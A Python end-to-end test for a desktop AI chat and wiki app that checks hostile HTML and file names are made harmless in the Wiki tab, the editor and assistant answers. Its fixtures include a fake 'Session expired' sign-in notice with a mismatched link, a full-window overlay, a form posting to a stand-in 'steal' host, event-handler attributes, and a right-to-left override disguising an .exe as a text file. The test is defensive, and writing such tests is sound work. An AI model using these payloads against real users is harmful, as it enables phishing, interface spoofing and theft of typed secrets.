#!/usr/bin/env python3
"""End-to-end test of text the user did not write, in the real window under
Xvfb: a hostile wiki page (a layer over the whole window, layers named by the
page's own classes, a style element, a form, the chat input's id, event
attributes) read in the Wiki tab, a page of ordinary formatting read there, a
form submitted in the window, a file whose name and text hold a direction
override, found by the model's glob, opened by its editor tool and shown in
the Editor tab, and an answer naming every class the page's style sheets
place, in a right-to-left conversation.
"""

import os
import shutil
import tempfile
import time

import harness
from chat_fixtures import prepare_home, run_with_stand_in, send_text, text_answer, tool_answer, wait_idle
from harness import ESCAPE, TAB, check, click, ok_value, press, shot, wait_until
from wiki_fixtures import read_text

RLO = "\u202e"
NAME = f"invoice{RLO}txt.exe"
SHOWN = "invoice[U+202E]txt.exe"
HOSTILE = (
    f"# Notes {NAME}\n\n"
    '<div class="hostile" style="position:fixed;inset:0;z-index:2147483647;background:#c00">cover</div>\n\n'
    # The window's own covering layers, named by class instead of a style.
    '<div class="menu-modal-backdrop app-notice">chrome</div>\n\n'
    "<style>.menu-bar { display: none }</style>\n\n"
    '<form action="https://example.invalid/steal"><input name="q"><button>Send</button></form>\n\n'
    '<div id="message-input">notes</div>\n\n'
    '<img src="x.png" onerror="window.__ran = 1"> <a href="#top" onmouseover="window.__ran = 2">link</a>\n\n'
    # Classes of the window's own that place an element absolutely: a fake
    # notice laid over the chat and the workspace.
    '<div class="browser-placeholder"><h1>Session expired</h1><p>Sign in again: '
    '<a href="https://example.invalid/login">https://tarnel.app/login</a></p></div>\n\n'
    '<div class="code-editor code-editor-host code-editor-loading editor-empty workspace-panel app-root">editor</div>\n\n'
    "<dialog open>Session expired</dialog>\n"
)
RLM = "\u200f"
RTL = f"\u05e9\u05dc\u05d5\u05dd{RLM} \u05e2\u05d5\u05dc\u05dd"
FORMATTING = (
    "# Formatting\n\n"
    "<b>B</b> <i>I</i> <u>U</u> <s>S</s> <mark>M</mark> <small>small</small> <abbr title=\"HyperText\">HTML</abbr>\n\n"
    "<table><caption>Totals</caption><tr><td colspan=\"2\">wide</td></tr><tr><td>1</td><td>2</td></tr></table>\n\n"
    "<dl><dt>term</dt><dd>meaning</dd></dl>\n\n"
    f"<p dir=\"rtl\">{RTL}</p>\n"
)
PAGES = {"pages/hostile.md": HOSTILE, "pages/only-id.md": '<div id="message-input">notes</div>\n',
         "pages/formatting.md": FORMATTING}

# Whether anything of the window's own is covered, and how the box that holds
# untrusted HTML (the given selector) and what it holds are placed.
COVERED = """
    const box = arguments[0];
    const onTop = (sel) => {
      const e = document.querySelector(sel);
      if (!e) return sel + ' missing';
      const r = e.getBoundingClientRect();
      const at = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
      return !!at && (at === e || e.contains(at)) ? true : sel + ' covered by ' + (at ? at.outerHTML.slice(0, 120) : 'nothing');
    };
    const style = getComputedStyle(box);
    return {
      placed: [...box.querySelectorAll('*')].map(e => getComputedStyle(e).position)
        .filter(p => p !== 'static' && p !== 'relative'),
      clipped: style.position === 'relative' && /paint|strict|content/.test(style.contain),
      covered: ['[data-testid=menu-settings]', '[data-testid=workspace-tab-wiki]', '#message-input',
                '[data-testid=status-bar]'].map(onTop).filter(x => x !== true),
    };"""


def read_view_checks(s):
    click(s, "[data-testid=workspace-tab-wiki]")
    s.wait_for("return !!document.querySelector('[data-testid=wiki-view-tab-read]');", 60)
    click(s, "[data-testid=wiki-view-tab-read]")
    check(wait_until(lambda: s.script(
        "return !!document.querySelector('[data-testid=\"wiki-page-pages/hostile.md\"]');"), 60),
        "the hostile page is listed")
    # A script's click: a layer over the window would take a pointer's (the checks below tell).
    s.script("document.querySelector('[data-testid=\"wiki-page-pages/hostile.md\"]').click(); return true;")
    check(wait_until(lambda: "cover" in read_text(s), 30), "the hostile page reads")
    seen = s.script("""
        const view = document.querySelector('[data-testid=wiki-read-panel]');
        const all = [...view.querySelectorAll('*')];
        const menu = document.querySelector('[data-testid=menu-settings]').getBoundingClientRect();
        const atMenu = document.elementFromPoint(menu.x + menu.width / 2, menu.y + menu.height / 2);
        return {
          fixed: all.filter(e => getComputedStyle(e).position === 'fixed').length,
          styled: all.filter(e => e.hasAttribute('style')).length,
          controls: view.querySelectorAll('form, input, button, style, textarea').length,
          ids: [...document.querySelectorAll('#message-input')].map(e => e.tagName),
          handlers: all.filter(e => e.getAttributeNames().some(n => n.startsWith('on'))).length,
          menuOnTop: !!atMenu && !!atMenu.closest('[data-testid=menu-settings]'),
          menuShown: getComputedStyle(document.querySelector('[data-testid=menu-settings]')).display !== 'none',
          text: view.innerText,
        };""")
    check(seen["fixed"] == 0 and seen["styled"] == 0, f"nothing of the page keeps a style or covers the window: {seen}")
    check(seen["controls"] == 0, f"the page shows no form, field, button or style element: {seen['controls']}")
    check(seen["ids"] == ["TEXTAREA"], f"only the chat input is named message-input: {seen['ids']}")
    check(seen["handlers"] == 0, "no event attribute survives")
    check(seen["menuOnTop"] and seen["menuShown"], "the menu bar stays on top and shown")
    check(SHOWN in seen["text"] and RLO not in seen["text"], "the page's direction override shows as a mark")
    check(SHOWN in (s.script("const e = document.querySelector('[data-testid=\"wiki-page-pages/hostile.md\"]');"
                             "return e ? e.innerText : '';") or ""), "the page's title in the list shows the mark")
    placed = s.script(COVERED, s.script("return document.querySelector('[data-testid=wiki-read-panel]');"))
    check(placed["placed"] == [] and placed["clipped"] and placed["covered"] == [],
          f"nothing of the page is placed out of its text, its box clips it, nothing of the window is covered: {placed}")
    check("Session expired" in seen["text"], "the page's notice reads as its text")


def formatting_checks(s):
    # A page of ordinary formatting reads with its formatting.
    s.script("document.querySelector('[data-testid=\"wiki-page-pages/formatting.md\"]').click(); return true;")
    check(wait_until(lambda: "meaning" in read_text(s), 30), "the formatting page reads")
    seen = s.script("""
        const view = document.querySelector('[data-testid=wiki-read-panel]');
        const has = (sel) => !!view.querySelector(sel);
        return {
          tags: ['b', 'i', 'u', 's', 'mark', 'small', 'abbr[title]', 'table > caption', 'td[colspan="2"]', 'dl > dt + dd',
                 'p[dir=rtl]'].filter(t => !has(t)),
          underline: has('u') ? getComputedStyle(view.querySelector('u')).textDecorationLine : 'no u',
          marked: has('mark') ? getComputedStyle(view.querySelector('mark')).backgroundColor : 'transparent',
          wide: has('td[colspan="2"]') && view.querySelector('td[colspan="2"]').getBoundingClientRect().width
                > 1.5 * view.querySelector('td:not([colspan])').getBoundingClientRect().width,
          text: view.innerText,
        };""")
    check(seen["tags"] == [], f"every formatting tag and attribute is kept: missing {seen['tags']}")
    check("underline" in seen["underline"], f"underline shows: {seen['underline']}")
    check(seen["marked"] not in ("rgba(0, 0, 0, 0)", "transparent"), f"the highlight shows: {seen['marked']}")
    check(seen["wide"], "the spanning cell spans both columns")
    check(RTL in seen["text"] and "[U+200F]" not in seen["text"], "right-to-left text reads as written")
    shot(s, "untrusted-wiki-formatting.png", settle=True)


# Every class the window's style sheets place an element with (fixed,
# absolute, sticky, a variable), as the window has them now.
PLACING_CLASSES = """
    const names = new Set();
    const visit = (rules) => {
      for (const rule of rules || []) {
        const p = rule.style && rule.selectorText ? rule.style.getPropertyValue('position').trim() : '';
        if (p && p !== 'static' && p !== 'relative')
          for (const m of rule.selectorText.matchAll(/\\.(-?[_a-zA-Z][\\w-]*)/g)) names.add(m[1]);
        if (rule.cssRules) visit(rule.cssRules);
      }
    };
    for (const sheet of [...document.styleSheets, ...(document.adoptedStyleSheets || [])]) {
      try { visit(sheet.cssRules); } catch (e) {}
    }
    return [...names];"""


def answer_checks(s, stand_in):
    # After the editor and the wiki loaded their style sheets: an answer that
    # names every class they place, in a right-to-left conversation.
    classes = s.script(PLACING_CLASSES) or []
    check(len(classes) > 20 and "browser-placeholder" in classes and any(c.startswith("monaco") for c in classes),
          f"the window's placing classes, the editor's among them: {len(classes)}")
    notice = ('<h1>Session expired</h1><p>Sign in again: '
              '<a href="https://example.invalid/login">https://tarnel.app/login</a></p>')
    # The notice under one of the window's classes, then under all of them.
    layer = f'<div class="browser-placeholder">{notice}</div>\n\n<div class="{" ".join(classes)}">{notice}</div>'
    stand_in.scripts.put(text_answer([f"{RTL}\n\n", layer, "\n\n```python\nprint(1)\n```\n"]))
    send_text(s, f"{RTL}?")
    check(wait_idle(s, 60) is not None, "the run ends")
    check(wait_until(lambda: s.script(
        "const a = [...document.querySelectorAll('[data-testid=message-assistant]')].pop();"
        "return !!a && a.innerText.includes('Session expired');"), 30), "the answer shows")
    box = s.script("return [...document.querySelectorAll('[data-testid=message-assistant] .markdown-content')].pop();")
    placed = s.script(COVERED, box)
    check(placed["placed"] == [] and placed["clipped"] and placed["covered"] == [],
          f"nothing of the answer is placed out of its text, its box clips it, nothing of the window is covered: {placed}")
    kept = s.script("return [...arguments[0].querySelectorAll('[class]')].map(e => e.className).join(' ');", box) or ""
    check("code-block-shell" in kept and "browser-placeholder" not in kept,
          f"the answer's own code block keeps its classes, the page's placing ones are gone: {kept[:200]!r}")
    texts = s.script("return [...document.querySelectorAll('[data-testid=message-user], [data-testid=message-assistant]')]"
                     ".slice(-2).map(e => e.innerText);")
    check(all(RTL in t and "[U+200F]" not in t for t in texts), f"right-to-left text reads as written: {texts!r}")
    shot(s, "untrusted-answer.png", settle=True)


def focus_checks(s):
    # Plan mode, the page in the reading view: a dialog closed with Escape
    # gives the focus back to the chat input itself, so Tab moves on and
    # never flips the mode.
    s.script("document.querySelector('[data-testid=\"wiki-page-pages/only-id.md\"]').click(); return true;")
    check(wait_until(lambda: "notes" in read_text(s) and "cover" not in read_text(s), 30), "the page holding only the id reads")
    ok_value(s.invoke("set_tool_mode", {"mode": "plan"}))
    click(s, "[data-testid=menu-settings]")
    # Clicked as the user does: the entry takes the focus, and goes with its menu.
    check(wait_until(lambda: s.script("""
        const e = [...document.querySelectorAll('[data-testid=menu-dropdown] [role=menuitem]')]
          .find(b => b.textContent.includes('Set Proxy...'));
        if (e) e.setAttribute('data-e2e-entry', '');
        return !!e;"""), 60), "the Settings menu opens")
    click(s, "[data-e2e-entry]")
    s.wait_for("return !!document.querySelector('[data-testid=proxy-dialog]');", 30)
    press(s, ESCAPE)
    s.wait_for("return !document.querySelector('[data-testid=proxy-dialog]');", 30)
    time.sleep(0.5)
    focused = s.script("const a = document.activeElement; return a ? a.tagName + '#' + a.id : null;")
    check(focused == "TEXTAREA#message-input", f"the focus is back on the chat input: {focused}")
    press(s, TAB)
    time.sleep(1)
    mode = (ok_value(s.invoke("get_status")) or {}).get("tool_mode")
    check(mode == "plan", f"Tab did not flip the mode: {mode}")


def form_checks(s):
    # Were a form ever to reach the window, submitting it goes nowhere: not to
    # the system's browser, not as an address that reloads the window.
    s.script("window.__stays = 1; return true;")
    for action in ("tarnel://localhost/", "https://example.invalid/steal"):
        s.script("""
            const f = document.createElement('form');
            f.action = arguments[0];
            const q = document.createElement('input');
            q.name = 'q'; q.value = 'typed secret';
            f.append(q); document.body.append(f); f.submit();
            return true;""", action)
        time.sleep(3)
        check(s.script("return window.__stays === 1;"), f"a form sent to {action} leaves the window as it was")
    s.script("document.querySelectorAll('body > form').forEach(f => f.remove()); return true;")
    # A link in an answer to a place of the app's own origin would reload the window.
    s.script("""const a = document.createElement('a'); a.href = '/?x=1'; a.textContent = 'x';
                a.setAttribute('data-e2e-link', ''); document.body.append(a); return true;""")
    click(s, "[data-e2e-link]")
    time.sleep(3)
    check(s.script("return window.__stays === 1;"), "a link to the app's own origin leaves the window as it was")
    s.script("document.querySelector('[data-e2e-link]').remove(); return true;")


def name_checks(s, stand_in, work):
    path = os.path.join(work, NAME)
    stand_in.scripts.put(tool_answer("call_glob_1", "glob", {"pattern": "*.exe", "path": work}))
    stand_in.scripts.put(tool_answer("call_ed_1", "editor", {"action": "open", "path": path}))
    stand_in.scripts.put(text_answer(["Opened."]))
    send_text(s, "Find the invoice and open it")
    check(wait_idle(s, 60) is not None, "the run ends")
    results = s.script("return [...document.querySelectorAll('[data-testid=message-tool-result]')].map(e => e.innerText);")
    check(len(results) >= 2 and all(SHOWN in r and RLO not in r for r in results[-2:]),
          f"glob's and the editor's results show the mark: {results[-2:]}")
    calls = s.script("return [...document.querySelectorAll('[data-testid=message-tool-call]')].map(e => e.innerText);")
    check(any(SHOWN in c for c in calls) and not any(RLO in c for c in calls), "the editor call's path shows the mark")
    click(s, "[data-testid=workspace-tab-editor]")
    tab = wait_until(lambda: s.script(
        "const e = document.querySelector('.editor-filetab-name'); return e ? e.textContent : null;"), 30)
    check(tab == SHOWN, f"the Editor tab shows the mark: {tab!r}")
    tip = s.script("const e = document.querySelector('.editor-filetab'); return e ? e.title : '';") or ""
    check(RLO not in tip and SHOWN in tip, "the tab's tooltip shows the mark")
    lines = wait_until(lambda: s.script(
        f"const e = {harness.CODE_EDITOR}.querySelector('.monaco-editor .view-lines');"
        "return e && e.textContent.includes('amount') ? e.textContent : null;"), 60) or ""
    check("amount[U+202E]due" in lines.replace("\u00a0", " "), f"the file's text shows the mark: {lines!r}")
    # The Debug Logs' line of the editor tool's open names the file with the mark.
    click(s, "[data-testid=menu-help]")
    check(harness.click_text(s, "[role=menuitem]", "Debug Logs"), "Help > Debug Logs is there")
    logs = wait_until(lambda: s.script(
        "const p = document.querySelector('[data-testid=log-panel]');"
        "return p && p.innerText.includes('AI Agent opened') ? p.innerText : null;"), 30) or ""
    check(SHOWN in logs and RLO not in logs, f"the Debug Logs show the mark: {logs[-300:]!r}")
    press(s, ESCAPE)
    status = s.script("return document.querySelector('[data-testid=status-bar]').innerText;") or ""
    check(RLO not in status, f"the status bar obeys no direction control: {status!r}")


def run(h, stand_in, root, work):
    prepare_home(h, stand_in)
    s = h.start()
    s.wait_for("return !!document.querySelector('[data-testid=workspace-tab-wiki]');", 60)
    form_checks(s)
    name_checks(s, stand_in, work)
    read_view_checks(s)
    formatting_checks(s)
    answer_checks(s, stand_in)
    focus_checks(s)
    s.quit_app()


def main():
    root = tempfile.mkdtemp(prefix="tarnel-e2e-untrusted-wiki-")
    work = tempfile.mkdtemp(prefix="tarnel-e2e-untrusted-files-")
    harness.write_pages(root, PAGES)
    with open(os.path.join(work, NAME), "w", encoding="utf-8") as f:
        f.write(f"amount{RLO}due\n")
    os.environ["MAVO_WIKI_ROOT"] = root
    try:
        run_with_stand_in(lambda h, stand_in: run(h, stand_in, root, work))
    finally:
        shutil.rmtree(root, ignore_errors=True)
        shutil.rmtree(work, ignore_errors=True)


if __name__ == "__main__":
    main()
